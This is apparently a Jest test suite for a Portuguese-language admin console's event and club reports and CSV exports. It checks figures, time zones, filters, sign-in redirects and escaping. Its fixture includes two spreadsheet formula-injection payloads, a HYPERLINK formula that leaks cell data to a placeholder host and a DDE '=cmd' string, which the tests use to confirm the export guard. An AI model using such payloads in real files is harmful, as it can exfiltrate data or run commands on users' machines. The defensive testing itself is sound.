/*
 * Drives the console's report pages and CSV downloads over HTTP and compares them with figures
 * worked out by hand. One beforeAll starts the server, signs a staff agent in and writes the
 * fixture straight into the server's database. The tests share that server, agent and data and
 * only read from them, so a row added to the fixture can shift the expected figures of several
 * tests at once. Pages go through chartTable, rowsWith or rowsWithout and downloads through
 * readCsv, which turn HTML and CSV into arrays of strings; counts are therefore compared as text,
 * in the form a reader sees.
 */
import type Database from 'better-sqlite3';
import { parse } from 'csv-parse/sync';

import { openTestDb, startTestServer, type TestServer } from '../../testServer';
import { addTestStaff, StaffAgent } from '../../testAgent';
import {
  addClubs,
  addEvent,
  addInterests,
  addLeaderSubmission,
  addMember,
  addPresences,
  addRankingSubmission,
  emailOf,
} from './testData';

// The reports against a small fixture whose every figure is known. The server's clock is
// 15/03/2026 10:00 in São Paulo, so the default period runs from 01/04/2025 to 15/03/2026.

let server: TestServer;
/**
 * A connection of the suite's own to the server's database, used to write the fixture and later to
 * look up stored emails and device ids.
 */
let db: Database.Database;
let agent: StaffAgent;
/**
 * Gives epoch milliseconds, the form in which the fixture stores instants. The trailing Z makes
 * them UTC, three hours ahead of São Paulo.
 */
const at = (iso: string) => Date.parse(iso);
/**
 * Filled in by beforeAll, so ids and members can be read inside a test but not in an it.each
 * table, which is built while the module loads.
 */
const ids: Record<string, number> = {};
const members: Record<string, number> = {};
/**
 * Opens with "=" and also holds quotes, "&" and ";", so one name exercises the formula guard, the
 * CSV quoting and the HTML escaping together.
 */
const HOSTILE_INTEREST = '=HYPERLINK("http://exemplo.invalido/?x="&A1;"Clique")';
/**
 * Carries apostrophes of its own, which must survive next to the one the guard puts in front.
 */
const HOSTILE_MEMBER = "=cmd|' /C calc'!A0";

// The order matters: the database folder comes from the started server, and the staff account must
// exist before the sign-in. The 303 is checked here so that a failed sign-in stops the suite at
// its cause.
beforeAll(async () => {
  server = await startTestServer({ seed: false });
  db = openTestDb(server.dataDir);
  await addTestStaff(server.dataDir);
  agent = new StaffAgent(server.app);
  expect((await agent.signIn()).statusCode).toBe(303);

  ids.culto = addEvent(db, {
    tipo: '1',
    descricao: 'Culto de março',
    dia: '2026-03-07',
    horario: '19:30',
    local: 'Templo',
  });
  // Inserted out of time order on purpose of the newest-first check: neither insertion order nor
  // its reverse gives the expected list. The third instant, 01:05 UTC on the 4th, is 22:05 on the
  // 3rd in São Paulo, so a date taken in UTC would show the wrong day.
  addInterests(db, ids.culto, [
    { nome: 'Ana', at: at('2026-03-05T12:00:00Z') },
    { nome: HOSTILE_INTEREST, at: at('2026-03-06T15:30:00Z') },
    { nome: 'Bia; "Bela"\nSilva', at: at('2026-03-04T01:05:00Z') },
  ]);
  // 19:40, 19:50 and 21:10 in São Paulo, the last one past midnight UTC.
  addPresences(db, ids.culto, [
    at('2026-03-07T22:40:00Z'),
    at('2026-03-07T22:50:00Z'),
    at('2026-03-08T00:10:00Z'),
  ]);
  // Four interests against two presences give the ratio 0,50; the empty horario and local show how
  // blank fields are rendered.
  ids.retiro = addEvent(db, { tipo: '2', descricao: 'Retiro', dia: '2026-01-10' });
  addInterests(
    db,
    ids.retiro,
    ['Caio', 'Davi', 'Elis', 'Fabi'].map((nome) => ({ nome, at: at('2026-01-02T12:00:00Z') })),
  );
  addPresences(db, ids.retiro, [at('2026-01-10T12:00:00Z'), at('2026-01-10T13:00:00Z')]);
  // A presence with no interests: the ratio would divide by zero, so the page shows a dash and the
  // file an empty cell.
  ids.louvor = addEvent(db, { tipo: '2', descricao: 'Louvor', dia: '2026-02-14' });
  addPresences(db, ids.louvor, [at('2026-02-14T23:00:00Z')]);
  // Lies before the default period and must stay out of the default totals. It has an interest but
  // no presences, which also makes it the case for the empty hour chart.
  ids.antigo = addEvent(db, { tipo: '1', descricao: 'Encontro antigo', dia: '2025-01-20' });
  addInterests(db, ids.antigo, [{ nome: 'Gil', at: at('2025-01-10T12:00:00Z') }]);

  // "Liderar" is never submitted below, so the item lists have to include an item with a count of
  // 0.
  const clubs = addClubs(
    db,
    ['Servir', 'Ensinar', 'Liderar'],
    [
      ['Ler um livro', 10],
      ['Resumo', 5],
    ],
  );
  const [servir, ensinar] = clubs.cardItems;
  const [ler, resumo] = clubs.rankingItems;
  members.carlos = addMember(db, 8, 'Carlos', at('2026-01-05T12:00:00Z'));
  // Diana never submits anything, which is the "nunca" case among the leaders.
  members.diana = addMember(db, 8, 'Diana', at('2025-06-01T12:00:00Z'));
  members.hostil = addMember(db, 9, HOSTILE_MEMBER, at('2026-02-10T12:00:00Z'));
  // Joined before the default period: Eva counts as a member of the ranking but not as a new one,
  // hence 3 members and 2 new.
  members.eva = addMember(db, 9, 'Eva', at('2024-05-01T12:00:00Z'));
  members.fabio = addMember(db, 9, 'Fábio', at('2026-03-01T12:00:00Z'));
  // Two submissions of one item and one of another give the counts 2, 1 and 0 for the three card
  // items.
  addLeaderSubmission(db, clubs, members.carlos, servir, at('2026-03-10T12:00:00Z'));
  addLeaderSubmission(db, clubs, members.carlos, servir, at('2026-02-01T12:00:00Z'));
  addLeaderSubmission(db, clubs, members.carlos, ensinar, at('2025-12-01T12:00:00Z'));
  // Both ranking members collect 10 + 5 = 15 points, a tie that makes the next place 3 and leaves
  // place 2 empty.
  addRankingSubmission(db, clubs, members.hostil, ler, at('2026-03-02T12:00:00Z'));
  addRankingSubmission(db, clubs, members.hostil, resumo, at('2025-10-01T12:00:00Z'));
  addRankingSubmission(db, clubs, members.eva, ler, at('2025-11-01T12:00:00Z'));
  addRankingSubmission(db, clubs, members.eva, resumo, at('2025-11-02T12:00:00Z'));
});

afterAll(async () => {
  db.close();
  await server.close();
});

/**
 * "&amp;" is decoded last. Done first, an escaped "&amp;lt;" would become "&lt;" and then "<", a
 * character the page never showed.
 */
const decode = (text: string) =>
  text
    .replace(/&quot;/g, '"')
    .replace(/&#x27;/g, "'")
    .replace(/&lt;/g, '<')
    .replace(/&gt;/g, '>')
    .replace(/&amp;/g, '&');
/**
 * Tags inside a cell are stripped before the entities are decoded; the other way round, a "<"
 * belonging to the text could be taken for the start of a tag and removed with what follows.
 */
const cellsOf = (row: string) =>
  [...row.matchAll(/<t[hd][^>]*>([\s\S]*?)<\/t[hd]>/g)].map((cell) =>
    decode(cell[1].replace(/<[^>]+>/g, '')),
  );

/** The rows of a chart's table (header first), as the page shows them. */
function chartTable(html: string, id: string): string[][] | 'vazio' {
  // The section is cut from the chart's marker to the next closing tag, so rows of a later chart
  // can't slip in. A missing marker fails here instead of slicing from -1.
  const start = html.indexOf(`data-grafico="${id}"`);
  expect(start).toBeGreaterThan(-1);
  const section = html.slice(start, html.indexOf('</section>', start));
  // The empty case is told by its message and returns before the SVG check, since an empty chart
  // has no drawing. Callers that expect rows cast the result to string[][].
  if (section.includes('Nenhum dado neste período.')) return 'vazio';
  expect(section).toContain('<svg');
  return [...section.matchAll(/<tr>([\s\S]*?)<\/tr>/g)].map((row) => cellsOf(row[1]));
}

/** The rows of the page's table whose rows carry that attribute. */
const rowsWith = (html: string, attribute: string) =>
  [...html.matchAll(new RegExp(`<tr ${attribute}="[^"]*">([\\s\\S]*?)</tr>`, 'g'))].map((row) =>
    cellsOf(row[1]),
  );

/** A CSV file read back as a spreadsheet program would: checks its form and gives its rows. */
function readCsv(response: { headers: Record<string, unknown>; rawPayload: Buffer }) {
  // The headers are part of the contract too: the file must arrive as a named attachment and must
  // not be stored by a cache.
  expect(response.headers['content-type']).toBe('text/csv; charset=utf-8');
  expect(response.headers['cache-control']).toBe('no-store');
  expect(String(response.headers['content-disposition'])).toMatch(
    /^attachment; filename=".+\.csv"$/,
  );
  // The mark is checked on the raw bytes, because the parser below strips it from the first header
  // cell.
  const bytes = response.rawPayload;
  expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  const text = bytes.toString('utf8');
  // Every line ends in CRLF; a line break inside a cell is only ever inside quotes.
  expect(text.endsWith('\r\n')).toBe(true);
  // With CRLF as the sole record delimiter, a bare line feed stays inside its cell. The parser
  // also throws when rows differ in their number of cells, so an unquoted ";" would surface here.
  const rows = parse(text, { bom: true, delimiter: ';', record_delimiter: '\r\n' }) as string[][];
  return rows;
}

describe('without a session', () => {
  it.each([
    '/painel/relatorios',
    '/painel/relatorios?grupo=1',
    '/painel/relatorios/eventos.csv',
    '/painel/relatorios/clubes',
    '/painel/relatorios/ranking.csv',
    '/painel/relatorios/membros.csv',
    '/painel/eventos/1/interessados.csv',
    '/painel/eventos/1/presencas.csv',
  ])('%s sends the visitor to the sign-in', async (url) => {
    // Goes through the app directly and not through the agent, so the request carries no session
    // cookie.
    const response = await server.app.inject({ url });
    expect(response.statusCode).toBe(303);
    expect(response.headers.location).toBe('/painel/entrar');
    expect(response.body).not.toContain('Culto');
  });
});

describe('the events report', () => {
  it('shows the last twelve months of both groups: totals, charts and table', async () => {
    const page = await agent.get('/painel/relatorios');
    expect(page.statusCode).toBe(200);
    const html = page.body;
    expect(html).toContain('href="/painel/relatorios" aria-current="page">Relatórios</a>');
    expect(html).toContain('value="2025-04-01"');
    expect(html).toContain('value="2026-03-15"');
    // A total that is missing from the page gives undefined, which then shows up in the comparison
    // below.
    const total = (name: string) => new RegExp(`data-total="${name}">([^<]*)<`).exec(html)?.[1];
    // Interests are 4 + 0 + 3 and presences 2 + 1 + 3. The overall rate is 6 / 7 = 0.857, shown as
    // 0,86: a ratio of the sums, not the mean of the events' own ratios.
    expect([total('eventos'), total('interesses'), total('presencas'), total('taxa')]).toEqual([
      '3',
      '7',
      '6',
      '0,86',
    ]);
    expect(rowsWith(html, 'data-evento')).toEqual([
      ['10/01/2026', 'Zavazudevezo', 'Retiro', '', '4', '2', '0,50'],
      ['14/02/2026', 'Zavazudevezo', 'Louvor', '', '0', '1', '—'],
      ['07/03/2026 19:30', 'Vazovazovoduv', 'Culto de março', 'Templo', '3', '3', '1'],
    ]);
    expect(chartTable(html, 'por-evento')).toEqual([
      ['Data do evento', 'Interessados', 'Presentes'],
      ['10/01/2026 Retiro', '4', '2'],
      ['14/02/2026 Louvor', '0', '1'],
      ['07/03/2026 Culto de março', '3', '3'],
    ]);
    const months = chartTable(html, 'por-mes') as string[][];
    // A header and twelve months, April 2025 to March 2026. Months without figures keep their row,
    // so index 10 is January.
    expect(months).toHaveLength(13);
    expect(months[1]).toEqual(['abr/2025', '0', '0']);
    expect(months.slice(10)).toEqual([
      ['jan/2026', '4', '2'],
      ['fev/2026', '0', '1'],
      ['mar/2026', '3', '3'],
    ]);
  });

  it('draws each chart as an inline SVG in the colours of the text, with no script', async () => {
    const { body } = await agent.get('/painel/relatorios');
    const svgs = body.match(/<svg[\s\S]*?<\/svg>/g) ?? [];
    // One chart per event and one per month; the indexes used below follow their order on the
    // page.
    expect(svgs).toHaveLength(2);
    for (const svg of svgs) {
      // Looks for script elements, inline event handlers, javascript: addresses and embedded HTML,
      // whatever their letter case.
      expect(svg).not.toMatch(/<script|on[a-z]+=|javascript:|<foreignObject/i);
      expect(svg).toContain('fill="currentColor"');
      // A fixed white fill would stand out as a block when the page is shown in a dark colour
      // scheme.
      expect(svg).not.toMatch(/fill="(white|#fff|#ffffff)"/i);
    }
    // Portuguese axis titles and month labels, and the Brazilian number form.
    expect(svgs[0]).toContain('Data do evento');
    expect(svgs[1]).toContain('>mar/2026<');
    expect(svgs[1]).toContain('>Pessoas<');
  });

  it.each([
    ['one group', '?grupo=1', ['Culto de março']],
    ['the other group', '?grupo=2', ['Retiro', 'Louvor']],
    [
      'a longer period',
      '?de=2025-01-01&ate=2026-03-15&grupo=1',
      ['Encontro antigo', 'Culto de março'],
    ],
    ['one day', '?de=2026-02-14&ate=2026-02-14', ['Louvor']],
  ])('filters by %s', async (_name, query, expected) => {
    const { body } = await agent.get(`/painel/relatorios${query}`);
    // The description is cell 2 on the page but cell 3 in the file, because the page joins date
    // and time in one cell and the file splits them. The "one day" case also shows that both ends
    // of the period are included.
    expect(rowsWith(body, 'data-evento').map((row) => row[2])).toEqual(expected);
    const csv = readCsv(await agent.get(`/painel/relatorios/eventos.csv${query}`));
    expect(csv.slice(1).map((row) => row[3])).toEqual(expected);
  });

  it('says a period without events has no data instead of drawing empty charts', async () => {
    const { body } = await agent.get('/painel/relatorios?de=2024-01-01&ate=2024-12-31');
    expect(chartTable(body, 'por-evento')).toBe('vazio');
    expect(chartTable(body, 'por-mes')).toBe('vazio');
    expect(body).toContain('Nenhum evento neste período.');
    expect(body).not.toContain('<svg');
  });

  it.each([
    ['a day that does not exist', '?de=2026-02-30', 'Informe as datas'],
    ['a text for a date', '?ate=ontem', 'Informe as datas'],
    ['a period backwards', '?de=2026-03-01&ate=2026-02-01', 'vem depois'],
    ['an endless period', '?de=1900-01-01&ate=2026-01-01', 'passa de 10 anos'],
    ['an unknown group', '?grupo=3', 'Escolha um grupo'],
  ])(
    'refuses %s with a clear message, on the page and for the file',
    async (_name, query, text) => {
      // The same query goes to the page and to the file: a wrong filter must give a 400 with the
      // message in both places, not a download with no rows.
      const page = await agent.get(`/painel/relatorios${query}`);
      expect(page.statusCode).toBe(400);
      expect(page.body).toContain('role="alert"');
      expect(page.body).toContain(text);
      const file = await agent.get(`/painel/relatorios/eventos.csv${query}`);
      expect(file.statusCode).toBe(400);
      expect(file.body).toContain(text);
    },
  );

  it('gives the table as a spreadsheet: separator, decimal comma, dates of the zone', async () => {
    // Compared with the page's table, a ratio that can't be computed is an empty cell instead of a
    // dash, so that the column holds numbers only.
    const rows = readCsv(await agent.get('/painel/relatorios/eventos.csv'));
    expect(rows).toEqual([
      [
        'Data',
        'Horário',
        'Grupo',
        'Descrição',
        'Local',
        'Interessados',
        'Presentes',
        'Presença ÷ interesse',
      ],
      ['10/01/2026', '', 'Zavazudevezo', 'Retiro', '', '4', '2', '0,50'],
      ['14/02/2026', '', 'Zavazudevezo', 'Louvor', '', '0', '1', ''],
      ['07/03/2026', '19:30', 'Vazovazovoduv', 'Culto de março', 'Templo', '3', '3', '1'],
    ]);
  });
});

describe('an event’s page and files', () => {
  it('lists the interests newest first and the presences by hour', async () => {
    const { body } = await agent.get(`/painel/eventos/${ids.culto}`);
    // Finds rows of exactly two cells whose second holds nothing but digits, slashes, colons and
    // spaces, which is how an interest's date and time look. The name may span lines, since [^<]
    // matches a line feed.
    const names = [...body.matchAll(/<tr><td>([^<]*)<\/td><td>[0-9/: ]+<\/td><\/tr>/g)].map((row) =>
      decode(row[1]),
    );
    expect(names).toEqual([HOSTILE_INTEREST, 'Ana', 'Bia; "Bela"\nSilva']);
    const presence = (name: string) =>
      new RegExp(`data-presenca="${name}">([^<]*)<`).exec(body)?.[1];
    // The last scan is 00:10 UTC on the 8th but belongs to the evening of the 7th in the zone of
    // the report.
    expect([presence('total'), presence('primeira'), presence('ultima')]).toEqual([
      '3',
      '07/03/2026 19:40',
      '07/03/2026 21:10',
    ]);
    // The hour without scans between the first and the last keeps its row with 0, so the time axis
    // has no gap.
    expect(chartTable(body, 'por-hora')).toEqual([
      ['Hora', 'Leituras'],
      ['19h', '2'],
      ['20h', '0'],
      ['21h', '1'],
    ]);
    expect(body).toContain(`href="/painel/eventos/${ids.culto}/presencas.csv"`);
    expect(body).toContain(`href="/painel/eventos/${ids.culto}/interessados.csv"`);
  });

  it('says an event without presences has no scans to chart', async () => {
    const { body } = await agent.get(`/painel/eventos/${ids.antigo}`);
    expect(chartTable(body, 'por-hora')).toBe('vazio');
    expect(body).toContain('data-presenca="primeira">—<');
  });

  it('gives the interests with the formula guard and the quoting a spreadsheet needs', async () => {
    const response = await agent.get(`/painel/eventos/${ids.culto}/interessados.csv`);
    // The raw text is checked before parsing, because the parser would hide how the cell was
    // quoted: inner quotes are doubled, and the name's bare line feed differs from the CRLF that
    // ends the record.
    const text = response.rawPayload.toString('utf8');
    expect(text).toContain('"Bia; ""Bela""\nSilva";03/03/2026;22:05\r\n');
    expect(readCsv(response)).toEqual([
      ['Nome', 'Data', 'Hora'],
      [`'${HOSTILE_INTEREST}`, '06/03/2026', '12:30'],
      ['Ana', '05/03/2026', '09:00'],
      ['Bia; "Bela"\nSilva', '03/03/2026', '22:05'],
    ]);
  });

  it('gives the presences with the device as a short hash only', async () => {
    // Reads the stored device ids, so the test can show that none of them appears whole in the
    // download.
    const devices = (
      db.prepare('SELECT dispositivo FROM event_presences WHERE event_id = ?').all(ids.culto) as {
        dispositivo: string;
      }[]
    ).map((row) => row.dispositivo);
    const response = await agent.get(`/painel/eventos/${ids.culto}/presencas.csv`);
    const rows = readCsv(response);
    expect(rows.map((row) => row.slice(0, 2))).toEqual([
      ['Data', 'Hora'],
      ['07/03/2026', '19:40'],
      ['07/03/2026', '19:50'],
      ['07/03/2026', '21:10'],
    ]);
    const hashes = rows.slice(1).map((row) => row[2]);
    // Three presences from three devices must remain distinguishable by their eight hex digits.
    expect(new Set(hashes).size).toBe(3);
    for (const hash of hashes) expect(hash).toMatch(/^[0-9a-f]{8}$/);
    for (const device of devices) expect(response.body).not.toContain(device);
  });

  // An id that no event has, a text that is no number, and "1e3", which Number() would read as
  // 1000.
  it.each(['999999', 'abc', '1e3'])('answers 404 for the files of event %s', async (id) => {
    for (const file of ['interessados.csv', 'presencas.csv']) {
      expect((await agent.get(`/painel/eventos/${id}/${file}`)).statusCode).toBe(404);
    }
  });
});

describe('the clubs report', () => {
  it('counts members, new members and submissions per club', async () => {
    const { statusCode, body } = await agent.get('/painel/relatorios/clubes');
    expect(statusCode).toBe(200);
    // The figures are members, new members, submissions in the period and, last, a count that
    // agrees with the rows listed under data-parado: one leader and two ranking members.
    expect(rowsWith(body, 'data-clube')).toEqual([
      ['Clube de líderes', '2', '2', '3', '1'],
      ['Ranking', '3', '2', '4', '2'],
    ]);
    const months = chartTable(body, 'novos-por-mes') as string[][];
    expect(months[0]).toEqual(['Mês', 'Clube de líderes', 'Ranking']);
    // The header passes the filter because its cells aren't "0"; slice(1) then drops it.
    expect(months.filter((row) => row[1] !== '0' || row[2] !== '0').slice(1)).toEqual([
      ['jun/2025', '1', '0'],
      ['jan/2026', '1', '0'],
      ['fev/2026', '0', '1'],
      ['mar/2026', '0', '1'],
    ]);
    const weeks = chartTable(body, 'envios-por-semana') as string[][];
    // Weeks are named by their Monday. The ranking's submission of 02/03 falls on a Monday itself,
    // and the leader's of 10/03 in the week of the 9th.
    expect(weeks.slice(-2)).toEqual([
      ['semana de 02/03/2026', '0', '1'],
      ['semana de 09/03/2026', '1', '0'],
    ]);
    // 3 leader and 4 ranking submissions: none may be lost or counted twice at a week's edge.
    expect(weeks.slice(1).reduce((sum, row) => sum + Number(row[1]) + Number(row[2]), 0)).toBe(7);
  });

  it('lists the items sent most and least, the top of the ranking and who went quiet', async () => {
    const { body } = await agent.get('/painel/relatorios/clubes');
    // Cuts the page between the two clubs' headings; the split below then separates the most-sent
    // table from the least-sent one. These tables have no marker attribute, hence rowsWithout.
    const leaders = body.slice(
      body.indexOf('Clube de líderes: itens'),
      body.indexOf('Ranking: itens'),
    );
    const [most, least] = leaders.split('Menos enviados');
    expect(rowsWithout(most)).toEqual([
      ['Cartão de serviço', 'Servir', '2'],
      ['Cartão de serviço', 'Ensinar', '1'],
      ['Cartão de serviço', 'Liderar', '0'],
    ]);
    expect(rowsWithout(least).map((row) => row[1])).toEqual(['Liderar', 'Ensinar', 'Servir']);
    expect(rowsWith(body, 'data-ranking')).toEqual([
      ['1º', HOSTILE_MEMBER, '15'],
      ['1º', 'Eva', '15'],
      ['3º', 'Fábio', '0'],
    ]);
    // Carlos and the ranking member with the formula name sent something in March and are absent.
    // Eva's last submission was in November, and the other two have none.
    expect(rowsWith(body, 'data-parado')).toEqual([
      ['Clube de líderes', 'Diana', emailOf(db, members.diana), 'nunca'],
      ['Ranking', 'Eva', emailOf(db, members.eva), '02/11/2025'],
      ['Ranking', 'Fábio', emailOf(db, members.fabio), 'nunca'],
    ]);
  });

  it('narrows the new members and the submissions to the period', async () => {
    const { body } = await agent.get('/painel/relatorios/clubes?de=2026-03-01&ate=2026-03-15');
    // The period narrows the two middle figures. The member count and the last figure stay as they
    // were with the default period.
    expect(rowsWith(body, 'data-clube')).toEqual([
      ['Clube de líderes', '2', '0', '1', '1'],
      ['Ranking', '3', '1', '1', '2'],
    ]);
    const empty = await agent.get('/painel/relatorios/clubes?de=2020-01-01&ate=2020-12-31');
    expect(chartTable(empty.body, 'novos-por-mes')).toBe('vazio');
    expect(chartTable(empty.body, 'envios-por-semana')).toBe('vazio');
    const wrong = await agent.get('/painel/relatorios/clubes?de=amanha');
    expect(wrong.statusCode).toBe(400);
    expect(wrong.body).toContain('Informe as datas');
  });

  it('gives the ranking and the members as spreadsheets, names guarded', async () => {
    // The place is a bare number here, without the "º" of the page, and the apostrophe in front of
    // the name exists in the file but not on the page.
    expect(readCsv(await agent.get('/painel/relatorios/ranking.csv'))).toEqual([
      ['Posição', 'Nome', 'Pontos', 'Envios'],
      ['1', `'${HOSTILE_MEMBER}`, '15', '2'],
      ['1', 'Eva', '15', '2'],
      ['3', 'Fábio', '0', '0'],
    ]);
    const rows = readCsv(await agent.get('/painel/relatorios/membros.csv'));
    expect(rows[0]).toEqual([
      'Clube',
      'Nome',
      'E-mail',
      'Entrou em',
      'Envios',
      'Último envio',
      'Pontos',
    ]);
    // The email, cell 2, is left out because it comes from a counter in the test data; one is
    // looked up and compared below. Points are empty for leaders, who have none, but "0" for a
    // ranking member without submissions.
    expect(rows.slice(1).map((row) => [row[0], row[1], row[3], row[4], row[5], row[6]])).toEqual([
      ['Clube de líderes', 'Carlos', '05/01/2026', '3', '10/03/2026', ''],
      ['Clube de líderes', 'Diana', '01/06/2025', '0', '', ''],
      ['Ranking', `'${HOSTILE_MEMBER}`, '10/02/2026', '2', '02/03/2026', '15'],
      ['Ranking', 'Eva', '01/05/2024', '2', '02/11/2025', '15'],
      ['Ranking', 'Fábio', '01/03/2026', '0', '', '0'],
    ]);
    expect(rows[1][2]).toBe(emailOf(db, members.carlos));
  });
});

/** The rows of the tables in a piece of a page, header rows left out. */
const rowsWithout = (html: string) =>
  [...html.matchAll(/<tr[^>]*>([\s\S]*?)<\/tr>/g)]
    .map((row) => row[1])
    .filter((row) => !row.includes('<th'))
    .map(cellsOf);
